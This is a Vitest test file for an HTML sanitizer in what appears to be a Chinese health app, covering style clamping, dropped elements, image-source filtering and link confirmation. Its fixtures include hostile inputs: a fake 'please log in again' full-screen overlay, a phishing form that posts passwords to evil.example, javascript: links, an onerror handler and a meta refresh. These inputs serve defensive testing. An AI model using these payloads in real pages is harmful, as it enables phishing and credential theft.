import { flushPromises } from '@vue/test-utils'
import { afterEach, describe, expect, it, vi } from 'vitest'
import { fileBaseUrl } from '@/config'
import * as device from '@/platform/device'
import * as ui from '@/platform/ui'
import { LINK_ATTRIBUTE, openSafeLink, safeStyle, sanitizeHtml } from './safe-html'

/**
 * With position:fixed and inset:0 this paragraph would lie over the whole viewport; the background
 * is the sole declaration expected to survive.
 */
const COVER = '<p style="position:fixed;inset:0;z-index:2147483647;background:#fff">系统升级，请重新登录</p>'
const PHISH_FORM = '<form action="https://evil.example/steal"><input type=password name=pw><button>登录</button></form>'

/**
 * The box is never attached to the document, and scripts set through innerHTML do not run.
 */
function parse(html: string): HTMLElement {
  const box = document.createElement('div')
  box.innerHTML = html
  return box
}

// A spy left on openExternal could carry its recorded calls into the next test and break the check
// for no call.
afterEach(() => {
  vi.restoreAllMocks()
})

describe('sanitizeHtml', () => {
  it.each([
    ['a covering paragraph keeps its text and colour but not its place', COVER, 'p', 'background: #fff;'],
    ['a class naming one of the app\'s overlays', '<div class="van-overlay">通知</div>', 'div', null],
    ['sizes and colours of text', '<p style="color: #1d6fb8; font-size: 18px; text-align: center">标题</p>', 'p', 'color: #1d6fb8; font-size: 18px; text-align: center;'],
    ['a giant font', '<p style="font-size: 400px; color: red">大字</p>', 'p', 'color: red;'],
    ['a negative margin', '<p style="margin-top: -300px; margin-bottom: 8px">上移</p>', 'p', 'margin-bottom: 8px;'],
    ['a background picture', '<p style="background-image: url(https://evil.example/a.png)">图</p>', 'p', null],
    ['a transform and an opacity', '<p style="transform: scale(50); opacity: 0.9">放大</p>', 'p', null],
    ['a width on a paragraph', '<p style="width: 3000px">宽</p>', 'p', null],
    ['a width on a picture', '<img src="a.png" style="width: 640px">', 'img', 'width: 640px;'],
    ['a huge padding with a background on a line of text', '<span style="padding: 3000px; background: #fc0">盖</span>', 'span', 'padding: 4px; background: #fc0;'],
    ['a huge border on a line of text', '<span style="border: 3000px solid #300000">盖</span>', 'span', 'border: 2px solid #300000;'],
    ['a huge padding and border of a paragraph', '<p style="padding: 3000px; border: 3000px solid #300000">盖</p>', 'p', 'padding: 32px; border: 8px solid #300000;'],
    ['huge sides in other units', '<p style="padding: 1 2em 90em 3000pt; margin-left: 80%; margin-top: 100vh">边</p>', 'p', 'padding: 1 2em 2em 32px; margin-left: 10%; margin-top: 32px;'],
    ['a padding computed past the limit', '<p style="padding: calc(3000px); color: red">算</p>', 'p', 'color: red;'],
    ['a text indent that pushes the text away', '<p style="text-indent: -9999px">藏</p>', 'p', 'text-indent: -64px;'],
    ['an indent of two characters and a line height', '<p style="text-indent: 2em; line-height: 1.8">段</p>', 'p', 'text-indent: 2em; line-height: 1.8;'],
    ['a line height that spreads the lines off screen', '<p style="line-height: 500">行</p>', 'p', 'line-height: 3;'],
    ['a table width', '<table style="width: 900px"><tr><td>表</td></tr></table>', 'table', 'width: 900px;'],
  ])('styles: %s', (_case, html, selector, style) => {
    const element = parse(sanitizeHtml(html)).querySelector(selector)
    expect(element).not.toBeNull()
    expect(element!.getAttribute('style')).toBe(style)
    expect(element!.hasAttribute('class')).toBe(false)
  })

  it.each([
    ['a script', '<script>window.hit = 1</script>', 'script'],
    ['a phishing form with its password field', PHISH_FORM, 'form, input, button'],
    ['an embedded page', '<iframe src="https://evil.example"></iframe>', 'iframe'],
    ['a style sheet', '<style>body { display: none }</style>', 'style'],
    ['a refresh to another site', '<meta http-equiv="refresh" content="0;url=https://evil.example">', 'meta'],
    ['a picture in an svg', '<svg><image href="https://evil.example/a.png" /></svg>', 'svg, image'],
    ['an object', '<object data="https://evil.example/a.swf"></object>', 'object'],
  ])('drops %s', (_case, html, selector) => {
    // The selector may be a list, and querySelector gives null only when none of its elements is
    // left, so the form row proves the field and the button gone as well.
    expect(parse(sanitizeHtml(`<p>正文</p>${html}`)).querySelector(selector)).toBeNull()
  })

  // A refused address costs the image its src, not its element. A rooted path under the pathname
  // of fileBaseUrl is completed to the full address, while '/api/wechat/user/logout' is refused.
  it.each([
    ['a stored relative path', 'education/pic.png', `${fileBaseUrl}education/pic.png`],
    ['a path of the file store on the app\'s origin', new URL(fileBaseUrl).pathname + 'sample/cover.png', `${fileBaseUrl}sample/cover.png`],
    ['an https picture', 'https://cdn.example/pic.png', 'https://cdn.example/pic.png'],
    ['a plain http picture', 'http://tracker.example/pixel.png', null],
    ['a data address', 'data:image/png;base64,iVBORw0KGgo=', null],
    ['a picture of the app\'s own pages', '/api/wechat/user/logout', null],
  ])('pictures: %s', (_case, src, kept) => {
    const image = parse(sanitizeHtml(`<img src="${src}" alt="图">`)).querySelector('img')!
    expect(image.getAttribute('src')).toBe(kept)
  })

  it.each([
    ['an https link', 'https://health.example/read', 'https://health.example/read'],
    ['a javascript: link', 'javascript:window.hit=1', null],
    ['a plain http link', 'http://health.example/read', null],
    ['a link into the app', '#/user-pages/setting/setting', null],
  ])('links: %s never navigate the app', (_case, href, external) => {
    const link = parse(sanitizeHtml(`<a href="${href}" target="_top">阅读</a>`)).querySelector('a')!
    // The href goes in each row, https or not, so the browser has nothing to follow by itself;
    // just the https address moves to LINK_ATTRIBUTE.
    expect(link.hasAttribute('href')).toBe(false)
    expect(link.hasAttribute('target')).toBe(false)
    expect(link.getAttribute(LINK_ATTRIBUTE)).toBe(external)
    expect(link.textContent).toBe('阅读')
  })

  it('keeps what a material is made of', () => {
    const html = '<h2>标题</h2><ul><li>一</li></ul><table><tbody><tr><td colspan="2">表</td></tr></tbody></table><video src="v.mp4" controls autoplay></video><audio src="a.mp3" controls></audio>'
    const box = parse(sanitizeHtml(html))
    expect(box.querySelector('h2')?.textContent).toBe('标题')
    expect(box.querySelector('li')?.textContent).toBe('一')
    expect(box.querySelector('td')?.getAttribute('colspan')).toBe('2')
    expect(box.querySelector('video')?.getAttribute('src')).toBe(`${fileBaseUrl}v.mp4`)
    expect(box.querySelector('video')?.hasAttribute('autoplay')).toBe(false)
    expect(box.querySelector('audio')?.hasAttribute('controls')).toBe(true)
  })

  it.each([
    ['a border attribute draws the grid on every cell', '<table border="1"><tr><th>收缩压</th><td>140-159</td></tr></table>', 'border-collapse: collapse; border: 1px solid #888;', ['border: 1px solid #888;', 'border: 1px solid #888;']],
    ['a width attribute stays as a width', '<table width="600"><tr><td width="30%">血压</td></tr></table>', 'width: 600px;', ['width: 30%;']],
    ['a cell keeps its own border over the grid', '<table border="2"><tr><td style="border: 0">空</td></tr></table>', 'border-collapse: collapse; border: 2px solid #888;', ['border: 2px solid #888; border: 0;']],
    ['a thick border attribute is thinned', '<table border="40"><tr><td>粗</td></tr></table>', 'border-collapse: collapse; border: 4px solid #888;', ['border: 4px solid #888;']],
    ['a nested table keeps its own grid', '<table><tr><td><table border="1"><tr><td>内</td></tr></table></td></tr></table>', null, [null, 'border: 1px solid #888;']],
    ['no border attribute, no grid', '<table><tr><td>表</td></tr></table>', null, [null]],
  ])('tables: %s', (_case, html, tableStyle, cellStyles) => {
    const box = parse(sanitizeHtml(html))
    const table = box.querySelector('table')!
    expect(table.getAttribute('style')).toBe(tableStyle)
    expect([...box.querySelectorAll('td, th')].map((cell) => cell.getAttribute('style'))).toEqual(cellStyles)
    expect(box.querySelector('[border], [width]')).toBeNull()
  })

  it('keeps only inline text and line breaks in the text profile', () => {
    // In this profile the anchor leaves its text, the img leaves nothing and b loses its
    // attributes. The br comes back without its slash, as HTML serialisation writes it.
    expect(sanitizeHtml('<b class="van-overlay" style="position:fixed">温馨提示</b>：<br/><img src="x" onerror="hit()"><a href="https://a.example">链接</a>', 'text')).toBe(
      '<b>温馨提示</b>：<br>链接',
    )
  })

  it.each([['the empty text', ''], ['no text', undefined], ['a number', 3]])('gives the empty text for %s', (_case, html) => {
    expect(sanitizeHtml(html)).toBe('')
  })
})

describe('safeStyle', () => {
  it('drops !important and keeps the value', () => {
    expect(safeStyle('color: red !important; position: absolute')).toBe('color: red;')
  })
})

describe('openSafeLink', () => {
  it.each([
    ['opens it once agreed', true, [['https://health.example/read']]],
    ['stays when cancelled', false, []],
  ])('shows the address of the link a tap landed on, keeps the app where it is and %s', async (_case, confirm, opens) => {
    const open = vi.spyOn(device, 'openExternal').mockReturnValue(true)
    const ask = vi.spyOn(ui, 'showModal').mockResolvedValue({ confirm, cancel: !confirm })
    const box = parse(sanitizeHtml('<p><a href="https://health.example/read"><b>阅读</b></a></p>'))
    const event = new MouseEvent('click', { bubbles: true, cancelable: true })
    box.querySelector('b')!.dispatchEvent(event)
    expect(openSafeLink(event)).toBe(true)
    expect(event.defaultPrevented).toBe(true)
    expect(ask).toHaveBeenCalledWith({ content: '即将打开外部网页：https://health.example/read', cancelText: '取消', confirmText: '打开' })
    await flushPromises()
    expect(open.mock.calls).toEqual(opens)
  })

  it('leaves a tap beside the links alone', () => {
    const open = vi.spyOn(device, 'openExternal')
    const box = parse(sanitizeHtml('<p>正文</p>'))
    const event = new MouseEvent('click', { bubbles: true })
    box.querySelector('p')!.dispatchEvent(event)
    expect(openSafeLink(event)).toBe(false)
    expect(open).not.toHaveBeenCalled()
  })
})
